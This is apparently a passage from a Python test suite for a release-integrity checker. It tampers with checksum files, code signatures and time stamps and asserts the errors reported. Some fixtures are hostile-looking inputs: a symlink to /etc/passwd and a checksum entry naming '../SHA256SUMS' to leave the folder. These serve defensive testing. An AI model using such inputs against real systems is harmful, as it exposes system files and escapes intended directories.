            return folder, check_release(folder)

        for (fault, _, expected), (outcome, error) in zip(ROWS, side_by_side(checked, len(ROWS))):
            with self.subTest(fault):
                if error:
                    raise error
                folder, found = outcome
                self.assertEqual(found, [line.format(folder=folder) for line in expected])

    def test_sha256sums(self):
        """SHA256SUMS changed after the release was made."""
        cases = [
            ("a changed byte", lambda f: (f / "computername-1.0.buildinfo").write_bytes(b"Format: 1.1\n"),
             ["SHA256SUMS: computername-1.0.buildinfo does not have the SHA-256 it gives",
              "computername-1.0.buildinfo: line 1, 'Format: 1.1': not a value of Format"]),
            ("a changed byte in a manifest",
             lambda f: (f / "winget.Example.Computername.installer.yaml").write_bytes(b"changed\n"),
             ["SHA256SUMS: winget.Example.Computername.installer.yaml does not have the SHA-256 it gives",
              "winget.Example.Computername.installer.yaml: not the SHA-256 and size that the build record gives",
              "winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, "
              "byte for byte"]),
            ("a file it does not name", lambda f: (f / "winget.extra.yaml").write_bytes(b""),
             ["SHA256SUMS: does not name winget.extra.yaml",
              "winget.extra.yaml: not a file that this release holds, by its build record"]),
            ("a file it does not name, of no release's name", lambda f: (f / "extra.txt").write_bytes(b""),
             ["SHA256SUMS: does not name extra.txt", "extra.txt: not a file that a release holds"]),
            ("a file it names gone", lambda f: (f / "computername-1.0.buildinfo").unlink(),
             ["SHA256SUMS: names computername-1.0.buildinfo, which the release does not hold",
              "{folder}: holds 0 build records (*.buildinfo), not one"]),
            ("a name leading out of the folder",
             lambda f: append(f / "SHA256SUMS", f"{'0' * 64}  ../SHA256SUMS\n"),
             ["SHA256SUMS: names ../SHA256SUMS, which the release does not hold"]),
            ("a line that is no sum", lambda f: append(f / "SHA256SUMS", "computername.exe\n"),
             ["SHA256SUMS: line 11 is not a SHA-256 and a file's name"]),
            ("no SHA256SUMS", lambda f: (f / "SHA256SUMS").unlink(), ["SHA256SUMS: missing"]),
            ("a link in the folder", lambda f: (f / "notes").symlink_to("/etc/passwd"),
             ["notes: not a regular file"]),
        ]
        for number, (fault, tamper, expected) in enumerate(cases):
            with self.subTest(fault):
                folder = Release().write(self.scratch / f"sums{number}")
                tamper(folder)
                self.assertEqual(check_release(folder), [line.format(folder=folder) for line in expected])

    def test_a_package_that_cannot_be_read(self):
        folder = Release().write(self.scratch / "dist")
        tarball = folder / TARBALL
        tarball.write_bytes(tarball.read_bytes()[:40])
        sums_fault, record_fault, unreadable = check_release(folder)
        self.assertEqual(sums_fault, f"SHA256SUMS: {TARBALL} does not have the SHA-256 it gives")
        self.assertEqual(record_fault, f"{TARBALL}: not the SHA-256 and size that the build record gives")
        self.assertRegex(unreadable, f"^{TARBALL}: cannot be read: .+")

    def test_a_machine_without_the_tools_that_read_packages(self):
        folder = Release().write(self.scratch / "dist")
        # The .deb is read by the check itself.
        nothing = Steps(Processes(), None, {**tool_environment(self.scratch), "PATH": str(self.scratch / "nothing")})
        self.assertEqual(check_release(folder, steps=nothing), [f"{MSI}: cannot be read: msiinfo is not installed"])

    def test_stopped_by_a_signal_it_leaves_no_scratch_folder(self):
        """tools/check-release's main, stopped while a stand-in msiinfo blocks (found where main
        is told its tools are, as the tools test does)."""
        folder = Release().write(self.scratch / "dist")
        stand_ins, own_tmp, started = self.scratch / "stand-ins", self.scratch / "tmp", self.scratch / "started"
        stand_ins.mkdir()
        own_tmp.mkdir()
        (stand_ins / "msiinfo").write_text(f"#!/bin/sh\n: > '{started}'\nexec sleep 600\n")
        (stand_ins / "msiinfo").chmod(0o755)
        harness = ("import sys; from releasing import check_release; "
                   "sys.exit(check_release.main(sys.argv[2:], {}, tool_path=sys.argv[1]))")
        tools = pathlib.Path(__file__).resolve().parents[2] / "tools"
        for number in (signal.SIGTERM, signal.SIGHUP):
            with self.subTest(signal.Signals(number).name):
                started.unlink(missing_ok=True)
                checking = subprocess.Popen([sys.executable, "-c", harness, f"{stand_ins}:/usr/bin:/bin", str(folder)],
                                            env={"PYTHONPATH": str(tools), "TMPDIR": str(own_tmp)},
                                            stdout=subprocess.DEVNULL)
                self.addCleanup(checking.kill)
                while not started.exists() and checking.poll() is None:
                    time.sleep(0.05)
                self.assertTrue(started.exists(), "the check ended before msiinfo ran")
                checking.send_signal(number)
                self.assertEqual(checking.wait(), 128 + number)
                self.assertEqual(list(own_tmp.iterdir()), [])


class SignedReleases(Releases):
    """A release whose zip's program is signed: every signature must verify. One key and one
    signed program serve every row."""
    NEEDS = (*Releases.NEEDS, "osslsigncode", "openssl")

    @classmethod
    def setUpClass(cls):
        if missing_tools(*cls.NEEDS):
            return
        keys = pathlib.Path(tempfile.mkdtemp())
        cls.addClassCleanup(shutil.rmtree, keys)
        cls.certificate, cls.key = keys / "signer.pem", keys / "signer.key"
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-noenc", "-days", "1", "-subj",
                        "/CN=computername test signer", "-addext", "extendedKeyUsage=codeSigning",
                        "-keyout", cls.key, "-out", cls.certificate], check=True, capture_output=True)
        # A time-stamping authority of the tests' own, as tests/helpers/timestamp_server.py signs.
        cls.tsa_certificate, cls.tsa_config = keys / "tsa.pem", keys / "tsa.cnf"
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-noenc", "-days", "3650", "-subj",
                        "/CN=computername test tsa", "-addext", "extendedKeyUsage=critical,timeStamping",
                        "-keyout", keys / "tsa.key", "-out", cls.tsa_certificate], check=True, capture_output=True)
        (keys / "serial").write_text("01\n")
        cls.tsa_config.write_text(f"[tsa]\ndefault_tsa = stamper\n[stamper]\nserial = {keys}/serial\n"
                                  f"signer_cert = {cls.tsa_certificate}\nsigner_key = {keys}/tsa.key\n"
                                  "signer_digest = sha256\ndefault_policy = 1.3.6.1.4.1.55555.1\ndigests = sha256\n"
                                  "ess_cert_id_alg = sha256\n")

    def setUp(self):
        super().setUp()
        self.signed_program = self.signed(WINDOWS_PROGRAM)

    def signed(self, data):
        unsigned, signed = self.scratch / "unsigned", self.scratch / "signed"
        unsigned.write_bytes(data)
        signed.unlink(missing_ok=True)
        subprocess.run(["osslsigncode", "sign", "-certs", self.certificate, "-key", self.key, "-h", "sha256",
                        "-time", "1700000000", "-in", unsigned, "-out", signed], check=True, capture_output=True)
        return signed.read_bytes()

    def sign_in_place(self, path):
        out = path.with_suffix(".signed")
        subprocess.run(["osslsigncode", "sign", "-certs", self.certificate, "-key", self.key, "-h", "sha256",
                        "-time", "1700000000", "-in", path, "-out", out], check=True, capture_output=True)
        out.replace(path)

    def release(self):
        release = Release()
        release.zip[2] = file("bin/computername.exe", self.signed_program, 0o755)
        release.msi[0] = file("computername.exe", self.signed_program)
        release.built["computername.exe"] = self.signed_program
        release.sign_msi = self.sign_in_place
        release.sign_sums = lambda folder: self.sign_sums(folder, self.certificate, self.key)
        return release

    @staticmethod
    def sign_sums(folder, certificate, key):
        """FOLDER/SHA256SUMS.p7s, made as the release makes it."""
        subprocess.run(["openssl", "cms", "-sign", "-binary", "-noattr", "-md", "sha256", "-in", folder / "SHA256SUMS",
                        "-signer", certificate, "-inkey", key, "-outform", "DER",
                        "-out", folder / "SHA256SUMS.p7s"], check=True, capture_output=True)

    def test_sha256sums_signature(self):
        """With --ca-file, SHA256SUMS must carry a signature that verifies, and SHA256SUMS must be
        what it signs."""
        other = pathlib.Path(self.scratch, "other")
        other.mkdir()
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-noenc", "-days", "1", "-subj", "/CN=other",
                        "-keyout", other / "key", "-out", other / "cert"], check=True, capture_output=True)
        for name, usage in (("tls", "serverAuth"), ("both", "serverAuth,codeSigning")):
            subprocess.run(["openssl", "req", "-new", "-newkey", "rsa:2048", "-noenc", "-subj", f"/CN={name}",
                            "-keyout", other / f"{name}.key", "-out", other / f"{name}.csr"], check=True, capture_output=True)
            (other / f"{name}.ext").write_text(f"extendedKeyUsage={usage}\nkeyUsage=digitalSignature\n")
            subprocess.run(["openssl", "x509", "-req", "-in", other / f"{name}.csr", "-CA", self.certificate,
                            "-CAkey", self.key, "-days", "1", "-extfile", other / f"{name}.ext",
                            "-out", other / f"{name}.pem"], check=True, capture_output=True)
        signature = "SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the certificates given"
        not_for_code = ("SHA256SUMS.p7s: signed by a certificate that is not for signing code (its extendedKeyUsage "
                        "has no codeSigning), as the release's signer is")
        cases = [
            ("signed, against its certificate", lambda f: None, []),
            ("SHA256SUMS written again after signing, the same sums marked binary",
             lambda f: (f / "SHA256SUMS").write_text((f / "SHA256SUMS").read_text().replace("  ", " *")), [signature]),
            ("signed by another key", lambda f: self.sign_sums(f, other / "cert", other / "key"), [signature]),
            # Issued by the certificate given, for another use than signing code.
            ("signed by a TLS server's certificate that the certificate given issued",
             lambda f: self.sign_sums(f, other / "tls.pem", other / "tls.key"), [not_for_code]),
            ("signed by one for signing code and a TLS server's both that the certificate given issued",
             lambda f: self.sign_sums(f, other / "both.pem", other / "both.key"), []),
            ("no signature", lambda f: (f / "SHA256SUMS.p7s").unlink(),
             ["SHA256SUMS.p7s: missing, where --ca-file asks for SHA256SUMS signed"]),
        ]
        for number, (fault, tamper, expected) in enumerate(cases):
            with self.subTest(fault):
                folder = self.release().write(self.scratch / f"sums{number}")
                tamper(folder)
                self.assertEqual(check_release(folder, ca_file=self.certificate), expected)

    def test_sha256sums_signed_by_a_certificate_the_system_trusts(self):
        """--ca-file trusts its certificates alone: a signature by another that the system's folder
        of certificates holds (SSL_CERT_DIR, where openssl looks for it) is refused."""
        trusted = pathlib.Path(self.scratch, "trusted")
        trusted.mkdir()
        subprocess.run(["openssl", "req", "-x509", "-newkey", "rsa:2048", "-noenc", "-days", "1", "-subj", "/CN=other",
                        "-keyout", self.scratch / "other-key", "-out", trusted / "other.pem"],
                       check=True, capture_output=True)
        subprocess.run(["openssl", "rehash", trusted], check=True, capture_output=True)
        folder = self.release().write(self.scratch / "dist")
        self.sign_sums(folder, trusted / "other.pem", self.scratch / "other-key")
        steps = Steps(Processes(), None, {**tool_environment(self.scratch), "SSL_CERT_DIR": str(trusted)})
        self.assertEqual(check_release(folder, ca_file=self.certificate, steps=steps),
                         ["SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the certificates given"])

    def test_each_signature(self):
        exe_in_zip, exe_in_msi, msi = (f"{ZIP}: bin/computername.exe", f"{MSI}: computername/computername.exe",
                                       f"{MSI}: the package")
        changed = bytearray(self.signed_program)
        changed[0x200] ^= 1
        cases = [
            ("signed, against its certificate", lambda r: None, self.certificate, []),
            ("signed, against the system's certificates", lambda r: None, None,
             ["SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the system certificates",
              *(f"{what}: the signature does not verify (self-signed certificate)" for what in (exe_in_zip, exe_in_msi, msi))]),
            ("the MSI left unsigned", lambda r: setattr(r, "sign_msi", None), self.certificate,
             [f"{msi} is not signed, though the zip's program is"]),
            ("the MSI's program unsigned", lambda r: r.msi.__setitem__(0, file("computername.exe", WINDOWS_PROGRAM)),
             self.certificate,
             [f"{MSI}: computername/computername.exe is not the program the SBOM names",
              f"{exe_in_msi} is not signed, though the zip's program is"]),
            ("a byte of the zip's program changed after signing, and the SBOM with it",
             lambda r: (r.zip.__setitem__(2, file("bin/computername.exe", bytes(changed), 0o755)),
                        r.msi.__setitem__(0, file("computername.exe", bytes(changed))),
                        r.built.__setitem__("computername.exe", bytes(changed))),
             self.certificate,
             [f"{what}: the signature does not verify (the file is not what was signed)"
              for what in (exe_in_zip, exe_in_msi)]),
        ]
        for number, (fault, tamper, ca_file, expected) in enumerate(cases):
            with self.subTest(fault):
                release = self.release()
                tamper(release)
                folder = release.write(self.scratch / f"signed{number}")
                self.assertEqual(check_release(folder, ca_file=ca_file), expected)

    def stamp_sums(self, folder, over=None):
        """FOLDER/SHA256SUMS.p7s with a time stamp, as a release with a time-stamping server writes
        it: of its signature value, or of the bytes OVER."""
        path = folder / "SHA256SUMS.p7s"
        path.write_bytes(signature_stamp.with_token(path.read_bytes(), self.token(path, over)))

    def token(self, path, over=None):
        """A time-stamp token of the signature value of the unstamped signature at PATH, or of the
        bytes OVER; each one another, of the next serial number."""
        value = self.scratch / "stamped-value"
        value.write_bytes(over if over is not None else signature_stamp.signature_value(path.read_bytes()))
        query, token = self.scratch / "stamp.tsq", self.scratch / "stamp.tst"
        subprocess.run(["openssl", "ts", "-query", "-data", value, "-sha256", "-cert", "-out", query],
                       check=True, capture_output=True)
        subprocess.run(["openssl", "ts", "-reply", "-config", self.tsa_config, "-queryfile", query, "-token_out",
                        "-out", token], check=True, capture_output=True)
        return token.read_bytes()

    def unsigned_as(self, folder, attributes):
        """FOLDER/SHA256SUMS.p7s given unsigned attributes of the bytes that ATTRIBUTES makes of a
        token function, each element around them written again as signature_stamp writes it."""
        path = folder / "SHA256SUMS.p7s"
        content = attributes(lambda: self.token(path))
        outer = children(path.read_bytes())
        explicit = children(outer[1])
        signed_data = children(explicit[0])
        info = children(signed_data[-1])[0]
        info = encoded(SEQUENCE, info[element(info)[1]:] + encoded(UNSIGNED_ATTRIBUTES, content))
        signed_data[-1] = encoded(SET, info)
        explicit[0] = encoded(SEQUENCE, b"".join(signed_data))
        outer[1] = encoded(EXPLICIT_0, b"".join(explicit))
        path.write_bytes(encoded(SEQUENCE, b"".join(outer)))

    @staticmethod
    def rewritten(folder, change):
        path = folder / "SHA256SUMS.p7s"
        path.write_bytes(change(path.read_bytes()))

    def test_sha256sums_time_stamp(self):
        """A time-stamped SHA256SUMS.p7s verifies as at its stamp's time, after the certificate
        has expired too; its stamp must be one of its signature that the time-stamping
        certificates verify. The programs' signatures here carry none, and expire."""
        later = int(time.time()) + 3 * 86400
        expired = [f"{what}: the signature does not verify (certificate has expired)"
                   for what in (f"{ZIP}: bin/computername.exe", f"{MSI}: computername/computername.exe",
                                f"{MSI}: the package")]
        stamp = "SHA256SUMS.p7s: its time stamp is not one of its signature that verifies against "
        cases = [
            ("stamped, now", self.stamp_sums, self.tsa_certificate, None, []),
            ("stamped, after the certificate has expired", self.stamp_sums, self.tsa_certificate, later, expired),
            ("not stamped, after the certificate has expired", lambda f: None, self.tsa_certificate, later,
             ["SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the certificates given", *expired]),
            ("stamped over other bytes", lambda f: self.stamp_sums(f, over=(f / "SHA256SUMS").read_bytes()),
             self.tsa_certificate, None, [stamp + "the time-stamping certificates given"]),
            ("stamped, checked against the system's time-stamping certificates", self.stamp_sums, None, None,
             [stamp + "the system certificates"]),
        ]
        # Signatures of another shape than the release's: each refused as that, never read as unstamped.
        shape = "SHA256SUMS.p7s: not a signature as a release writes it: "
        attribute = lambda stamp: encoded(SEQUENCE, TIMESTAMP_TOKEN + encoded(SET, stamp))
        unsigned = shape + "its unsigned attributes are not one time stamp"
        cases += [(fault, tamper, self.tsa_certificate, None, [shape + problem]) for fault, tamper, problem in [
            ("an empty SEQUENCE", lambda f: self.rewritten(f, lambda _: bytes.fromhex("3000")),
             "its ContentInfo is of another shape"),
            ("a ContentInfo of its OID alone",
             lambda f: self.rewritten(f, lambda _: bytes.fromhex("300b06092a864886f70d010702")),
             "its ContentInfo is of another shape"),
            ("the stamped signature, then a byte",
             lambda f: (self.stamp_sums(f), self.rewritten(f, lambda s: s + b"\0")),
             "bytes after the signature's end"),
            ("the stamped signature in an indefinite length",
             lambda f: (self.stamp_sums(f), self.rewritten(f, lambda s: b"\x30\x80" + s[element(s)[1]:] + b"\0\0")),
             "a DER length that is not one"),
        ]]
        cases += [(fault, lambda f, attributes=attributes: self.unsigned_as(f, attributes), self.tsa_certificate, None,
                   [unsigned]) for fault, attributes in [
            ("an empty unsigned attribute", lambda token: bytes.fromhex("3000")),
            ("an unsigned attribute of its OID alone", lambda token: encoded(SEQUENCE, TIMESTAMP_TOKEN)),
            ("the token's attribute, then an empty one", lambda token: attribute(token()) + bytes.fromhex("3000")),
            ("the token's attribute, then another token's", lambda token: attribute(token()) + attribute(token())),
            ("an attribute of two tokens",
             lambda token: encoded(SEQUENCE, TIMESTAMP_TOKEN + encoded(SET, token() + token()))),
        ]]
        for number, (fault, tamper, tsa_ca_file, at_time, expected) in enumerate(cases):
            with self.subTest(fault):
                folder = self.release().write(self.scratch / f"stamped{number}")
                tamper(folder)
                self.assertEqual(check_release(folder, ca_file=self.certificate, tsa_ca_file=tsa_ca_file,
                                               at_time=at_time), expected)

    def test_as_at_a_time(self):
        """tools/check-release --at-time: the signatures as they verify then; these carry no time
        stamp, so they stop verifying when the certificate expires, a day from now."""
        folder = self.release().write(self.scratch / "dist")
        expired = [f"{what}: the signature does not verify (certificate has expired)"
                   for what in (f"{ZIP}: bin/computername.exe", f"{MSI}: computername/computername.exe",
                                f"{MSI}: the package")]
        sums = "SHA256SUMS.p7s: not a signature of SHA256SUMS that verifies against the certificates given"
        cases = [(int(time.time()), ["checked 4 packages"], 0), (int(time.time()) + 2 * 86400, [sums, *expired], 1)]
        for at_time, lines, status in cases:
            with self.subTest(at_time=at_time), unittest.mock.patch("sys.stdout", new_callable=io.StringIO) as shown:
                self.assertEqual(check.main([str(folder), "--ca-file", str(self.certificate), "--at-time", str(at_time)],
                                            {}), status)
                self.assertEqual(shown.getvalue().splitlines(), lines)


if __name__ == "__main__":
    unittest.main()
